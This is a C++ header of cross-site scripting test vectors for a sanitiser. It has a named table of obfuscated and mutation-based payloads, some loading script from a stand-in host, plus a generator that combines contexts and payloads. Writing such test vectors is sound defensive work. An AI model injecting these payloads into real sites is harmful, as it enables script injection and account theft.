/*
 * Supplies script-injection markup as plain strings for sanitiser tests: a fixed table of named
 * vectors and a function that builds further ones by combination. The table is a compile-time
 * constant with the name first and the markup second. The function returns the same shape as
 * QString pairs, built afresh on each call by joining one context, one payload and one ending. The
 * code only holds and joins text: it parses nothing and gives no verdict, and the name is what
 * ties a failing case to its markup.
 */
#pragma once

#include <QList>
#include <QString>

#include <utility>

// Script-injection vectors: classic filter evasion, entity- and
// white-space-obfuscated schemes, mutation through noscript, SVG and MathML,
// style-based URLs. Name and markup.
inline constexpr const char* kVectors[][2] = {
    {"script element", "<script>alert(1)</script>"},
    {"script src", "<SCRIPT SRC=//x.example/x.js></SCRIPT>"},
    {"script slash", "<SCRIPT/XSS SRC=\"//x.example/x.js\"></SCRIPT>"},
    {"double open", "<<SCRIPT>alert(\"XSS\");//<</SCRIPT>"},
    {"unclosed script", "<SCRIPT SRC=//x.example/.j?<B>"},
    {"quotes before script", "<IMG \"\"\"><SCRIPT>alert(\"XSS\")</SCRIPT>\">"},
    {"onerror", "<img src=x onerror=alert(1)>"},
    {"onerror eval", "<img src=x:alert(alt) onerror=eval(src) alt=0>"},
    {"handler name noise", "<div onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert(1)>x</div>"},
    {"autofocus", "<input onfocus=alert(1) autofocus><details open ontoggle=alert(1)>"},
    {"source onerror", "<video><source onerror=alert(1)></video>"},
    {"body onload", "<body onload=alert(1)>"},
    {"javascript src", "<IMG SRC=\"javascript:alert(1);\">"},
    {"mixed case scheme", "<IMG SRC=JaVaScRiPt:alert(1)>"},
    {"decimal entities",
     "<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;"
     "&#49;&#41;>"},
    {"padded decimal entities",
     "<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116"
     "&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000049&#0000041>"},
    {"hex entities",
     "<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x31&#x29>"},
    {"entity first letter", "<a href=\"&#106;avascript:alert(1)\">x</a>"},
    {"tab inside", "<a href=\"jav&#x09;ascript:alert(1)\">x</a>"},
    {"line feed inside", "<a href=\"jav&#x0A;ascript:alert(1)\">x</a>"},
    {"carriage return inside", "<a href=\"jav&#x0D;ascript:alert(1)\">x</a>"},
    {"newline entity", "<a href=\"javas&NewLine;cript:alert(1)\">x</a>"},
    {"named colon", "<a href=\"java&#9;script&colon;alert&lpar;1&rpar;\">x</a>"},
    {"hex colon", "<a href=\"javascript&#x3A;alert(1)\">x</a>"},
    {"leading controls", "<a href=\" &#14;  javascript:alert(1)\">x</a>"},
    {"leading start of heading", "<a href=\"&#1;javascript:alert(1)\">x</a>"},
    {"leading vertical tab", "<a href=\"&#x20;&#x0B;javascript:alert(1)\">x</a>"},
    {"data html", "<a href=\"data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==\">x</a>"},
    {"data html spaced", "<a href=\"data:&#9;text/html,<script>alert(1)</script>\">x</a>"},
    {"iframe", "<iframe src=javascript:alert(1)></iframe>"},
    {"iframe srcdoc", "<iframe srcdoc=\"<script>alert(1)</script>\"></iframe>"},
    {"object and embed", "<object data=\"javascript:alert(1)\"></object><embed src=\"javascript:alert(1)\">"},
    {"base", "<base href=\"javascript:alert(1)//\">"},
    {"meta refresh", "<meta http-equiv=\"refresh\" content=\"0;url=javascript:alert(1)\">"},
    {"form action", "<form action=javascript:alert(1)><button formaction=javascript:alert(1)>x</button></form>"},
    {"isindex", "<isindex type=image src=1 onerror=alert(1)>"},
    {"textarea", "<textarea><script>alert(1)</script></textarea>"},
    {"title rcdata", "<title><img src=x onerror=alert(1)></title>"},
    {"xmp raw", "<xmp><img src=x onerror=alert(1)></xmp>"},
    {"plaintext", "<plaintext><img src=x onerror=alert(1)>"},
    {"style breakout", "<style><img src=\"</style><img src=x onerror=alert(1)//\">"},
    {"comment breakout", "<!--<img src=\"--><img src=x onerror=alert(1)//\">"},
    {"noembed breakout", "<noembed><img title=\"</noembed><img src=x onerror=alert(1)>\"></noembed>"},
    {"noscript mutation", "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\"></noscript>"},
    {"template", "<template><script>alert(1)</script><img src=x onerror=alert(1)></template>"},
    {"svg onload", "<svg onload=alert(1)>"},
    {"svg script", "<svg><script>alert(1)</script></svg>"},
    {"svg xlink", "<svg><a xlink:href=\"javascript:alert(1)\"><text x=20 y=20>x</text></a></svg>"},
    {"svg href", "<svg><a href=\"javascript:alert(1)\"><circle r=40></circle></a></svg>"},
    {"svg animate href",
     "<svg><a><animate attributeName=href values=javascript:alert(1) /><text x=20 y=20>x</text></a></svg>"},
    {"svg set href", "<svg><a><set attributeName=\"href\" to=\"javascript:alert(1)\"/><text>x</text></a></svg>"},
    {"svg animation events",
     "<svg><animate onbegin=alert(1) attributeName=x dur=1s></animate><animateTransform onbegin=alert(1)>"
     "</animateTransform><discard onbegin=alert(1)></discard></svg>"},
    {"svg style escaped text", "<svg><style>&lt;/style&gt;&lt;img src=x onerror=alert(1)&gt;</style></svg>"},
    {"svg p style", "<svg></p><style><a id=\"</style><img src=1 onerror=alert(1)>\"></svg>"},
    {"svg paragraph style", "<svg><p><style><a id=\"</style><img src=1 onerror=alert(1)>\"></svg>"},
    {"svg foreignobject iframe",
     "<svg><foreignObject><iframe srcdoc=\"<script>alert(1)</script>\"></iframe></foreignObject></svg>"},
    {"svg desc style", "<svg><desc><style><img src=x onerror=alert(1)></style></desc></svg>"},
    {"math href", "<math href=\"javascript:alert(1)\">x</math>"},
    {"math xlink", "<math><mi xlink:href=\"javascript:alert(1)\">x</mi></math>"},
    {"math maction",
     "<math><maction actiontype=\"statusline#http://x\" xlink:href=\"javascript:alert(1)\">x</maction></math>"},
    {"math mglyph style", "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>"},
    {"math mglyph comment",
     "<math><mtext><table><mglyph><style><!--</style><img title=\"--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1"
     "&Tab;onerror=alert(1)&gt;\">"},
    {"math nested forms", "<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>"},
    {"math malignmark", "<math><mtext><table><malignmark><style><img src=x onerror=alert(1)>"},
    {"math annotation",
     "<math><annotation-xml encoding=\"text/html\"><style><img src=x onerror=alert(1)></style></annotation-xml>"
     "</math>"},
    {"math svg style",
     "<math><mi><svg><style>&lt;img src=x onerror=alert(1)&gt;</style></svg></mi></math>"},
    {"style url", "<div style=\"background-image: url(javascript:alert(1))\">x</div>"},
    {"style expression", "<div style=\"width: expression(alert(1));\">x</div>"},
    {"style import", "<style>@import 'javascript:alert(1)';</style>"},
    {"style element url", "<style>*{background:url(\"javascript:alert(1)\")}</style><p>x</p>"},
    {"svg style comment", "<svg><style><!--</style><img src=x onerror=alert(1)>--></style></svg>"},
    {"math style comment", "<math><style><!--</style><img src=x onerror=alert(1)>--></style></math>"},
    {"svg style end tag text", "<svg><style>&lt;/style&gt;&lt;img src=x onerror=alert(1)&gt;</style></svg><b>x</b>"},
    {"svg style cdata", "<svg><style><![CDATA[</style><img src=x onerror=alert(1)>]]></style></svg>"},
    {"svg style element", "<svg><style><a><img src=x onerror=alert(1)></a></style></svg>"},
    {"vbscript href", "<a href=\"vbscript:msgbox(1)\">x</a>"},
    {"cell background", "<table><tr><td background=\"javascript:alert(1)\">x</td></tr></table>"},
    {"srcset item", "<img srcset=\"a.png 1x, javascript:alert(1) 2x\">"},
    {"video poster", "<video poster=\"javascript:alert(1)\"></video>"},
    {"quote cite", "<q cite=\"javascript:alert(1)\">x</q><img longdesc=\"javascript:alert(1)\">"},
};

// Generated vectors: each payload in each context, closed and unclosed.
// The payloads try to end a style element, a comment, CDATA or an
// attribute early once the sanitised output is read again.
inline QList<std::pair<QString, QString>> generatedVectors()
{
    // A context decides how the parser reads the payload behind it. The empty one gives plain body
    // content; textarea and title allow only text and character references; style, xmp, noembed
    // and noframes make raw text. svg and math switch to foreign content, where a style element
    // holds markup instead of raw text, and mtext, mi, foreignObject, desc and the SVG title lead
    // back to HTML rules inside it. The last two leave an attribute value and a comment open, so
    // the payload's first double quote or comment end decides where markup starts again.
    const QStringList contexts = {
        "", "<svg>", "<math>", "<svg><g>", "<svg><foreignObject>", "<svg><desc>", "<svg><title>",
        "<math><mtext>", "<math><mi>", "<math><annotation-xml>", "<math><annotation-xml encoding=\"text/html\">",
        "<math><mtext><table><mglyph>", "<math><mtext><table><malignmark>", "<svg><p>", "<math><mi><svg>",
        "<noscript>", "<textarea>", "<title>", "<select>", "<table>", "<table><tr><td>", "<xmp>", "<noembed>",
        "<noframes>", "<template>", "<style>", "<form>", "<a href=x>", "<p>", "<ul><li>", "<pre>",
        "<div title=\"", "<!--",
    };
    // The first thirteen payloads place an img with an onerror handler where one reading sees
    // inert text and another an element. In HTML the first payload's style ends at its first end
    // tag and the img is live; inside svg the same characters open a comment that swallows the
    // img. The last three differ: a tab inside a link scheme, which URL parsers drop; slashes on
    // div and span, which HTML ignores, so both stay open; and a pre whose first line feed the
    // parser drops, next to a carriage return given as a character reference.
    const QStringList payloads = {
        "<style><!--</style><img src=x onerror=alert(1)>--></style>",
        "<style></style><img src=x onerror=alert(1)>",
        "<!--</style><img src=x onerror=alert(1)>-->",
        "<!--><img src=x onerror=alert(1)>-->",
        "<![CDATA[</style><img src=x onerror=alert(1)>]]>",
        "<![CDATA[--><img src=x onerror=alert(1)>]]>",
        "<style>&lt;/style&gt;&lt;img src=x onerror=alert(1)&gt;</style>",
        "<title></title><img src=x onerror=alert(1)>",
        "<img title=\"</noscript><img src=x onerror=alert(1)>\">",
        "<img title=\"</textarea><img src=x onerror=alert(1)>\">",
        "<p title=\"--><img src=x onerror=alert(1)>\">",
        "<svg><style><img src=x onerror=alert(1)></style></svg>",
        "<math><style><img src=x onerror=alert(1)></style></math>",
        "<a href=\"jav&#x09;ascript:alert(1)\">x</a>",
        "<div/><span/><b>x",
        "<pre>\n\nx</pre><p>a&#13;b</p>",
    };
    // The empty ending leaves whatever is open for the parser to close at the end of input. The
    // other names seven elements in one string used for every context, which works because an end
    // tag with nothing to match is ignored, and inside an open comment or attribute value it is
    // merely more text. An open template, form or pre is not closed by it.
    const QStringList endings = {"", "</svg></math></noscript></textarea></title></select></table>"};
    // Ends up with 33 contexts times 16 payloads times 2 endings, so 1056 pairs, with the ending
    // changing fastest and the context slowest.
    QList<std::pair<QString, QString>> out;
    for (qsizetype c = 0; c < contexts.size(); ++c) {
        for (qsizetype p = 0; p < payloads.size(); ++p) {
            for (qsizetype e = 0; e < endings.size(); ++e) {
                // The name carries the three zero-based positions: generated 1.0.1 is the svg
                // context, the first payload and the closing ending. Each arg call fills the
                // lowest-numbered marker left, so the calls must stay in the order c, p, e. A
                // string added at the end of a list keeps the existing names, while one inserted
                // earlier renames those behind it. Nothing is put between the three parts, so a
                // quote left open by the context reaches straight into the payload.
                out.append({QStringLiteral("generated %1.%2.%3").arg(c).arg(p).arg(e),
                            contexts[c] + payloads[p] + endings[e]});
            }
        }
    }
    return out;
}
